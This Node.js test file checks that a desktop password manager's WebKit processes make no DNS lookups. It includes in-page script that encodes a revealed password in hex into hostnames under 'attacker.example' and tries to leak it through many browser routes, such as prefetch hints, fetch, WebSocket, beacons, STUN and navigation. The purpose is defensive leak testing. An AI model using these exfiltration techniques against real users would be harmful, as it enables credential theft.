// No host name leaves the machine through a lookup, whatever the page does: neither the shipped
// program nor any process it starts asks a resolver for a name. A name looked up is a message to
// whoever serves its domain, and a page's hint (<link rel="dns-prefetch">) has WebKit's network
// process look one up, past the proxy and the content policy.
//
//   node name_lookup_test.mjs <quillora> <name_lookup_probe> <name-lookup refusal library>
//
// The test runs itself in a network namespace and a mount namespace of its own (unshare, as the
// root of a user namespace of its own): loopback is its only interface, and its own resolver
// listens on 127.0.0.1:53, named by a resolv.conf bound over the machine's, with an nsswitch.conf
// that asks for hosts only the hosts file and that resolver, and nscd's socket hidden. So no lookup
// can reach the machine's resolver or any other address, and the resolver logs every query. Xvfb
// runs inside with the program, which reaches it by its abstract socket there; its socket file lies
// in a folder of the namespace's own.
//
// The probe (name_lookup_probe) asks the C library through each entry that can reach a resolver:
// without the library it shows that the resolver hears each of them, with it that none is heard and
// what each answers; the loopback's own names, which the library answers itself, with the
// loopback's addresses. The program runs as built, and as a copy in a folder whose name the loader
// would split in its preload list, on a display reached by name over TCP, as SSH's X forwarding
// sets it: its web processes then look the display's host up, and the library answers them. Every
// wait is bounded, and the whole run is stopped after 140 seconds.

import assert from 'node:assert/strict';
import { execFile, execFileSync, spawnSync } from 'node:child_process';
import dgram from 'node:dgram';
import { existsSync, mkdirSync, readFileSync, symlinkSync, writeFileSync } from 'node:fs';
import net from 'node:net';
import { constants } from 'node:os';
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import { after, before, test } from 'node:test';

import {
  bound,
  mainProgramWindow,
  sleep,
  stagedProgram,
  startProgramEnvironment,
  stopChildren,
  temporaryFolder,
  webProcesses,
} from './harness.mjs';

const kInsideFlag = '--inside-own-network';
const [programBinary, probeBinary, refusalLibrary] = process.argv.slice(2).filter((a) => a !== kInsideFlag);
if (!programBinary || !probeBinary || !refusalLibrary) {
  console.error('usage: node name_lookup_test.mjs <quillora> <name_lookup_probe> <name-lookup refusal library>');
  process.exit(2);
}
if (!process.argv.includes(kInsideFlag)) {
  const inside = spawnSync(
    'unshare',
    ['--user', '--map-root-user', '--net', '--mount',
      process.execPath, fileURLToPath(import.meta.url), ...process.argv.slice(2), kInsideFlag],
    { stdio: 'inherit' },
  );
  if (inside.error) console.error(`The test could not make namespaces of its own: ${inside.error.message}`);
  process.exit(inside.status ?? 1);
}
bound('name lookup real-window test', 140);

// Every query the resolver received: "name type".
const queries = [];
const servers = [];

// What the resolver answers every query with: the same message, marked as an answer that the name
// does not exist (NXDOMAIN), so that no resolver waits or asks again.
function nameDoesNotExist(query) {
  const answer = Buffer.from(query);
  answer[2] |= 0x80;
  answer[3] = (answer[3] & 0xf0) | 3;
  return answer;
}

function logQuery(message) {
  const labels = [];
  let at = 12;
  while (at < message.length && message[at] !== 0) {
    labels.push(message.subarray(at + 1, at + 1 + message[at]).toString('latin1'));
    at += message[at] + 1;
  }
  const type = message.readUInt16BE(at + 1);
  queries.push(`${labels.join('.')} ${{ 1: 'A', 12: 'PTR', 28: 'AAAA' }[type] ?? `type ${type}`}`);
}

function listening(server, ...address) {
  return new Promise((resolve, reject) => {
    server.once('error', reject);
    server.once('listening', resolve);
    if (server instanceof net.Server) server.listen(...address);
    else server.bind(...address);
  });
}

async function startResolver() {
  const udp = dgram.createSocket('udp4');
  udp.on('message', (message, peer) => {
    logQuery(message);
    udp.send(nameDoesNotExist(message), peer.port, peer.address);
  });
  // Over TCP each message comes after its length in two bytes.
  const tcp = net.createServer((socket) => {
    socket.on('data', (data) => {
      const message = data.subarray(2);
      logQuery(message);
      const answer = nameDoesNotExist(message);
      const length = Buffer.alloc(2);
      length.writeUInt16BE(answer.length);
      socket.end(Buffer.concat([length, answer]));
    });
  });
  servers.push(udp, tcp);
  await Promise.all([listening(udp, 53, '127.0.0.1'), listening(tcp, 53, '127.0.0.1')]);
}

// Makes this mount namespace's resolver configuration the test's own. Refuses to go on outside a
// network namespace of its own, where a lookup could leave the machine.
function isolateNameLookups() {
  const interfaces = readFileSync('/proc/net/dev', 'utf8')
    .split('\n')
    .slice(2)
    .map((line) => line.split(':')[0].trim())
    .filter(Boolean);
  if (interfaces.join(' ') !== 'lo') {
    throw new Error(`not in a network namespace of its own: interfaces ${interfaces.join(', ')}`);
  }
  execFileSync('ip', ['link', 'set', 'lo', 'up']);
  const folder = temporaryFolder('quillora-names-');
  const own = (file, text) => {
    const copy = path.join(folder, path.basename(file));
    writeFileSync(copy, text);
    execFileSync('mount', ['--bind', copy, file]);
  };
  own('/etc/resolv.conf', 'nameserver 127.0.0.1\n');
  // Other NSS modules (resolve, mdns) reach a resolver through a socket in the file system, which no
  // network namespace separates.
  const nsswitch = readFileSync('/etc/nsswitch.conf', 'utf8').replace(/^hosts:.*$/m, '');
  own('/etc/nsswitch.conf', `${nsswitch}\nhosts: files dns\n`);
  if (existsSync('/run/nscd')) execFileSync('mount', ['-t', 'tmpfs', 'tmpfs', '/run/nscd']);
  // Xvfb picks its display by the abstract sockets, which this network namespace has to itself, and
  // then replaces the socket file of that number: the file another test's display, outside, is
  // reached by from a sandboxed web process. The folder of those files is this namespace's own.
  mkdirSync('/tmp/.X11-unix', { recursive: true, mode: 0o1777 });
  execFileSync('mount', ['-t', 'tmpfs', '-o', 'mode=1777', 'tmpfs', '/tmp/.X11-unix']);
}

function runProbe(env) {
  return new Promise((resolve, reject) => {
    execFile(probeBinary, ['probe.attacker.example'], { env, timeout: 20_000 }, (error, stdout, stderr) =>
      error ? reject(new Error(`${error.message}\n${stderr}`)) : resolve(JSON.parse(stdout)),
    );
  });
}

function takeQueries() {
  const taken = queries.splice(0);
  console.log(`# the resolver's log: ${taken.length === 0 ? '(nothing)' : `\n#   ${taken.join('\n#   ')}`}`);
  return taken;
}

// The probe's entries that ask for a name (forward or reverse) end in a letter; an address written
// out, or no host at all, does not.
const asksForAName = (entry) => /[a-z]$/.test(entry.asks);

// The loopback's own names: a system answers them from its hosts file, or asks a resolver, as it is
// set up; the library answers them itself, with the loopback's addresses, as below.
const asksForTheLoopback = (entry) => /(^|\.)localhost\.?$/i.test(entry.asks);
const kLoopbackAnswers = {
  'getaddrinfo of localhost': 'address ::1 port 443 stream protocol 6; address 127.0.0.1 port 443 stream protocol 6',
  'getaddrinfo of a name under localhost, in capitals with a final dot, IPv4 datagrams with the canonical name':
    'address 127.0.0.1 port 53 datagram protocol 17, canonical name 127.0.0.1',
  'getaddrinfo of localhost, IPv6 of every socket type':
    'address ::1 port 0 stream protocol 6; address ::1 port 0 datagram protocol 17; address ::1 port 0 raw protocol 0',
  'getaddrinfo of localhost, only an address written out taken': 'error: Name or service not known',
  'gethostbyname of localhost': 'address 127.0.0.1',
  'gethostbyname2 of localhost, IPv6': 'address ::1',
  'gethostbyname_r of a name under localhost': 'returns 0, address 127.0.0.1',
  'gethostbyname2_r of localhost, IPv6': 'returns 0, address ::1',
};

before(async () => {
  isolateNameLookups();
  await startResolver();
});

after(() => {
  for (const server of servers) server.close();
  stopChildren();
});

let withoutLibrary;

test("the test's own resolver hears every lookup of a process without the library, and nothing else", async () => {
  withoutLibrary = await runProbe({ PATH: process.env.PATH });
  const heard = new Set(takeQueries().map((query) => query.split(' ')[0]));
  const named = withoutLibrary.filter((entry) => !asksForTheLoopback(entry));
  assert.deepEqual(
    named.filter((entry) => !heard.has(entry.asks)).map((entry) => entry.entry),
    named.filter((entry) => !asksForAName(entry)).map((entry) => entry.entry),
  );
});

test('with the library preloaded, no lookup reaches the resolver, a name is answered as one that does not exist, an address as before and a loopback name with the loopback', async () => {
  // The loader splits its preload list at spaces and colons, which the checkout's path may hold: the
  // probe preloads the library through a link whose path holds neither.
  const preloaded = path.join(temporaryFolder('quillora-refusal-', '/tmp'), 'refusal.so');
  symlinkSync(refusalLibrary, preloaded);
  const withLibrary = await runProbe({ PATH: process.env.PATH, LD_PRELOAD: preloaded });
  assert.deepEqual(takeQueries(), []);
  // A ready query names nothing to answer for: it is refused as if no name server could be reached.
  const refusedSend = `returns -1, errno ${constants.errno.ECONNREFUSED}`;
  const expected = withoutLibrary.map((entry) => {
    if (asksForTheLoopback(entry)) return { ...entry, answer: kLoopbackAnswers[entry.entry] };
    return /send$/.test(entry.entry) ? { ...entry, answer: refusedSend } : entry;
  });
  assert.deepEqual(withLibrary, expected);
});

const starts = [
  { name: 'the program as built', displayOverTcp: false, program: () => programBinary },
  {
    name: 'a copy in a folder whose name holds a space and a colon, on a display reached as localhost over TCP',
    displayOverTcp: true,
    // In /tmp rather than the test command's temporary folder, which may lie in /dev/shm: the web
    // processes' sandbox shows nothing below /dev, and the copy's library must be seen there.
    program: () => stagedProgram(programBinary, { within: '/tmp', folderName: 'Mis programas: Quillora' }).binary,
  },
];

for (const start of starts) {
  test(`${start.name}: its processes ask the resolver for no name, whatever the page does with a revealed password`, () =>
    askNoNameWhateverThePageDoes(start));
}

async function askNoNameWhateverThePageDoes({ displayOverTcp, program }) {
  const { env, display, driver } = await startProgramEnvironment('quillora-names-data-', { displayOverTcp });
  const session = await driver.openSession(program());
  try {
    await driver.waitForText(session, 'Crea tu bóveda local');
    // The test's own tools, which do not preload the library, reach the display by its socket rather
    // than by a name they would look up.
    const { pid } = await mainProgramWindow({ ...env, DISPLAY: display });
    // Every web process preloaded the library, there in its sandbox.
    const processes = webProcesses(pid);
    assert.ok(processes.length > 0, 'no web process found');
    for (const webProcess of processes) {
      const maps = readFileSync(`/proc/${webProcess}/maps`, 'utf8');
      assert.match(maps, /\/quillora-name-lookup-refusal\.so$/m, `web process ${webProcess}`);
    }
    const revealed = await driver.inPage(
      session,
      `const alphabet = 'ABCDEFGHJKLMNPQRSTUVWXYZabcdefghijkmnopqrstuvwxyz23456789';
       const letters = crypto.getRandomValues(new Uint8Array(28));
       const password = Array.from(letters, (b) => alphabet[b % alphabet.length]).join('');
       const bridge = window.__QUILLORA_BRIDGE__;
       await bridge.invoke('create_vault', { request: { masterPassword: 'correct horse battery staple' } });
       const created = await bridge.invoke('create_credential', { request: {
         type: 'web', name: 'Probe', url: 'https://example.com', username: 'probe',
         password, description: '', folderId: null, favorite: false } });
       const shown = await bridge.invoke('reveal_password', { request: { credentialId: created.id } });
       const bytes = new TextEncoder().encode(shown);
       window.revealedHex = Array.from(bytes, (b) => b.toString(16).padStart(2, '0')).join('');
       return shown === password;`,
    );
    assert.deepEqual(revealed, { ok: true, value: true });

    // Every way a page can name a host, each name carrying the password in hexadecimal. WebKit
    // acts on no prefetch hint until it has asked for its proxy settings, which the first hint sets
    // off: a second round follows.
    const everyWay = `const [round] = args;
      const host = (way) => window.revealedHex + '.' + way + '-' + round + '.attacker.example';
      const link = (rel, way) => {
        const element = document.createElement('link');
        element.rel = rel;
        element.href = 'http://' + host(way) + '/';
        document.head.append(element);
      };
      const control = document.createElement('meta');
      control.httpEquiv = 'x-dns-prefetch-control';
      control.content = 'on';
      document.head.append(control);
      for (const rel of ['dns-prefetch', 'preconnect', 'prefetch', 'preload', 'prerender', 'stylesheet', 'icon']) {
        link(rel, rel);
      }
      for (let i = 0; i < 40; i += 1) link('dns-prefetch', 'burst' + i);
      const anchor = document.createElement('a');
      anchor.id = 'way-out-' + round;
      anchor.href = 'http://' + host('anchor') + '/';
      anchor.ping = 'http://' + host('ping') + '/';
      anchor.textContent = 'a link';
      document.body.prepend(anchor);
      const image = new Image();
      image.src = 'http://' + host('image') + '/i.png';
      document.body.append(image);
      const styled = document.createElement('div');
      styled.style.backgroundImage = 'url(http://' + host('css') + '/i.png)';
      document.body.append(styled);
      const script = document.createElement('script');
      script.src = 'http://' + host('script') + '/s.js';
      document.body.append(script);
      const frame = document.createElement('iframe');
      frame.src = 'http://' + host('frame') + '/';
      document.body.append(frame);
      const attempts = [
        () => fetch('http://' + host('fetch') + '/'),
        () => new WebSocket('ws://' + host('websocket') + '/'),
        () => new EventSource('http://' + host('eventsource') + '/'),
        () => navigator.sendBeacon('http://' + host('beacon') + '/', 'x'),
        () => window.open('http://' + host('window') + '/'),
      ];
      if (typeof RTCPeerConnection === 'function') {
        const iceServers = [{ urls: 'stun:' + host('stun') + ':3478' }];
        attempts.push(() => new RTCPeerConnection({ iceServers }).createOffer());
      }
      for (const attempt of attempts) {
        try { await attempt(); } catch {}
      }`;
    for (const round of ['first', 'second']) {
      const sent = await driver.inPage(session, everyWay, [round]);
      assert.equal(sent.ok, true, JSON.stringify(sent));
      // The pointer resting on a link is a hint of its own.
      const anchor = await driver.findElement(session, `#way-out-${round}`);
      await driver.request('POST', `/session/${session}/actions`, {
        actions: [{ type: 'pointer', id: 'mouse', actions: [{ type: 'pointerMove', origin: anchor, x: 0, y: 0 }] }],
      });
      await sleep(1500);
    }
    // Last, since it may take the page away: a navigation to a named host.
    await driver.inPage(session, `location.href = 'http://' + window.revealedHex + '.navigation.attacker.example/';`);
    // Hints have no completion a script can wait for; WebKit sends out the names it holds back
    // within a second.
    await sleep(2500);
    assert.deepEqual(takeQueries(), []);
  } finally {
    await driver.closeSession(session);
  }
}
